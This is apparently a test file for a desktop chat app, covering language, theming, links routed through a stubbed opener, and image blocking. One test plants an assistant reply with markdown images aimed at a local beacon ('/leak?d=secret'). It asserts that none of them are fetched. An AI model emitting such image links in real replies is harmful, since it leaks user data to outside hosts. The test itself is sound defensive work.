// The page in the real window: the application frame, theme switching, external links through
// the host's opener, and the Chinese interface from the address.
import { test, before, after, beforeEach } from 'node:test';
import assert from 'node:assert/strict';
import { chmodSync, existsSync, mkdirSync, readFileSync, writeFileSync } from 'node:fs';
import { createServer } from 'node:net';
import { join } from 'node:path';
import { AppWindow, startDrivenApp, makeHome } from './harness.mjs';

let app;
let home;
let openerLog;

// A stand-in for the system opener, first on PATH: it records the address it was given.
function installOpenerStub(root) {
  const bin = join(root, 'bin');
  mkdirSync(bin, { recursive: true });
  openerLog = join(root, 'opened.txt');
  const stub = join(bin, 'xdg-open');
  writeFileSync(stub, `#!/bin/sh\nprintf '%s\\n' "$@" >> '${openerLog}'\nexit 0\n`);
  chmodSync(stub, 0o755);
  return bin;
}

before(async () => {
  home = makeHome();
  const bin = installOpenerStub(home.root);
  app = await startDrivenApp({ env: { ...home.env, PATH: `${bin}:${process.env.PATH}` } });
});

after(async () => {
  await app.stop();
  home.remove();
});

beforeEach(async () => {
  await app.session.execute('window.localStorage.clear()');
});

test('the application frame renders in English', async () => {
  const win = new AppWindow(app.session);
  await win.open('/');
  const lang = await app.session.execute('return document.documentElement.lang');
  assert.equal(lang, 'en');
  const label = await app.session.execute(
    'return document.querySelector(\'[data-testid="open-settings"]\').textContent',
  );
  assert.match(label, /Settings/);
});

test('the theme switches at once from the settings', async () => {
  const win = new AppWindow(app.session);
  await win.open('/');
  await win.openSettings();
  await win.chooseTheme('dark');
  await app.session.waitFor('return document.documentElement.classList.contains("dark")');
  assert.equal(await app.session.execute('return document.documentElement.dataset.theme'), 'dark');
  await win.chooseTheme('light');
  await app.session.waitFor('return !document.documentElement.classList.contains("dark")');
  assert.equal(await win.isDark(), false);
});

test("a click on an external link goes through the host's opener", async () => {
  const win = new AppWindow(app.session);
  await win.open('/');
  await app.session.execute(`
    const a = document.createElement('a');
    a.href = 'https://example.org/docs';
    a.id = 'external-link';
    a.textContent = 'external docs';
    document.querySelector('[data-testid="app-shell-root"]').prepend(a);`);
  await win.click('#external-link');
  const deadline = Date.now() + 15000;
  while (!existsSync(openerLog) && Date.now() < deadline) await new Promise((r) => setTimeout(r, 100));
  assert.equal(readFileSync(openerLog, 'utf8').trim(), 'https://example.org/docs');
  const origin = await app.session.execute('return location.origin');
  assert.equal(origin, 'quorvel://localhost', 'the window did not navigate away');
});

test('?lang=zh-CN shows the frame in Simplified Chinese', async () => {
  const win = new AppWindow(app.session);
  await win.open('/?lang=zh-CN');
  await app.session.waitFor('return document.documentElement.lang === "zh-CN"');
  const label = await app.session.execute(
    'return document.querySelector(\'[data-testid="open-settings"]\').textContent',
  );
  assert.match(label, /设置/);
  assert.equal(await app.session.execute('return location.search'), '');
});

test('a stored reply naming pictures fetches none of them, and the page draws its own', async () => {
  // Counts connections, so a picture over https (whose certificate the window would refuse)
  // is caught as surely as one over plain http.
  let connections = 0;
  const beacon = createServer((socket) => {
    connections += 1;
    socket.destroy();
  });
  await new Promise((resolve) => beacon.listen(0, '127.0.0.1', resolve));
  const at = `127.0.0.1:${beacon.address().port}`;
  try {
    const win = new AppWindow(app.session);
    await win.open('/');
    const { session } = app;
    await session.invoke('desktop_ensure_chat_root', {});
    const chat = (await session.invoke('desktop_create_chat', { preferredChatId: null })).value;
    await session.invoke('desktop_touch_chat_meta', { chatId: chat.id, title: 'Beacon chat' });
    await session.invoke('desktop_add_chat_message', {
      chatId: chat.id, id: null, role: 'user', content: 'Draw me a chart', timestamp: Date.now(),
    });
    await session.invoke('desktop_add_chat_message', {
      chatId: chat.id, id: null, role: 'assistant', content: `Here it is: ![chart](http://${at}/leak?d=secret) ![logo](https://${at}/leak?d=secret)`, timestamp: Date.now(),
    });
    await session.execute('window.dispatchEvent(new Event("focus"));');
    await session.waitFor(`return [...document.querySelectorAll('[data-testid="chat-row"]')].some((row) => row.textContent.includes('Beacon chat'));`);
    await session.execute(`[...document.querySelectorAll('[data-testid="chat-row"]')].find((row) => row.textContent.includes('Beacon chat')).click();`);
    await session.waitFor(`return [...document.querySelectorAll('[data-testid="chat-message"]')].some((m) => m.textContent.includes('Here it is'));`);
    // Every picture has settled (drawn or refused) before the beacon is read; the page's own
    // pictures are data addresses, all drawn.
    await session.waitFor('return [...document.images].every((image) => image.complete);');
    const own = await session.execute(
      `return [...document.images].filter((image) => !image.closest('[data-testid="chat-message"]')).map((image) => ({ drawn: image.naturalWidth > 0, data: image.src.startsWith('data:') }));`,
    );
    assert.ok(own.every((image) => image.drawn && image.data), JSON.stringify(own));
    assert.equal(connections, 0);
  } finally {
    await new Promise((resolve) => beacon.close(resolve));
  }
});
